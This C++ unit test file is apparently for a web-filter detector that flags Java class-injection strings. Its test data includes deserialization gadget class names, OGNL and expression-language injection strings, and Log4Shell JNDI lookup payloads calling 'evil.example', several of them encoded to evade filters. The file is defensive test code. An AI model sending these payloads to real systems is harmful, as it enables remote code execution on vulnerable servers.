#include <gtest/gtest.h>

#include "engine/detect/detect.h"

namespace d = zelta::engine::detect;

TEST(DetectJavaClass, NamesTheClass) {
  struct Case {
    const char* value;
    const char* name;
  };
  const Case cases[] = {
      {"test=java.lang.Runtime", "java.lang.Runtime"},
      {"${T(java.lang.ProcessBuilder)}", "java.lang.ProcessBuilder"},
      {"javax.script.ScriptEngineManager", "javax.script.ScriptEngineManager"},
      {"x=java.lang.reflect.Method", "java.lang.reflect.Method"},
      {"@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS", "@ognl.OgnlContext"},
      {"bsh.Interpreter", "bsh.Interpreter"},
      {"groovy.lang.GroovyShell", "groovy.lang.GroovyShell"},
      {"com.sun.jndi.rmi.registry", "com.sun.jndi.rmi.registry"},
      {"org.apache.commons.collections.functors.InvokerTransformer",
       "org.apache.commons.collections.functors.InvokerTransformer"},
      {"ProcessBuilder.evil.clonetransformer", "ProcessBuilder.evil.clonetransformer"},
      {"{\"@type\":\"com.sun.rowset.JdbcRowSetImpl\"}", "com.sun.rowset.JdbcRowSetImpl"},
      {"java%2elang%2eRuntime", "java.lang.Runtime"},
      {"java.io.BufferedReader", "java.io.BufferedReader"},
      // The gadget libraries' root package, named alone or as a JSON key.
      {"test=org.apache.commons", "org.apache.commons"},
      {"{\"org.apache.commons\": \"test\"}", "org.apache.commons"},
      // Log4j JNDI lookups, also when encoded for the application to decode.
      {"${jndi:ldap://evil.example/a}", "javax.naming"},
      {"%24%7Bjndi%3Armi%3A%2F%2Fevil.example%2Fa%7D", "javax.naming"},
      {"$&lbrace;JNDI:dns://evil.example}", "javax.naming"},
      {"$\\u007B jndi:ldap://evil.example/a}", "javax.naming"},
  };
  for (const auto& c : cases) {
    auto found = d::javaClass(c.value);
    ASSERT_TRUE(found) << c.value;
    EXPECT_EQ(*found, c.name) << c.value;
  }
}

TEST(DetectJavaClass, OrdinaryValuesPass) {
  const char* const ordinary[] = {
      "java lang",
      "Java runtime environment",
      "ProcessBuilder docs",
      "javascript.info",
      "com.example.app",
      "org.example",
      "Runtime error help",
      "a.java file",
      "price ${total} jndi: docs",
      "what is jndi:ldap",
      "org.apache.commonsense",
      "myorg.apache.commons",
  };
  for (const char* v : ordinary)
    EXPECT_FALSE(d::javaClass(v)) << v;
}
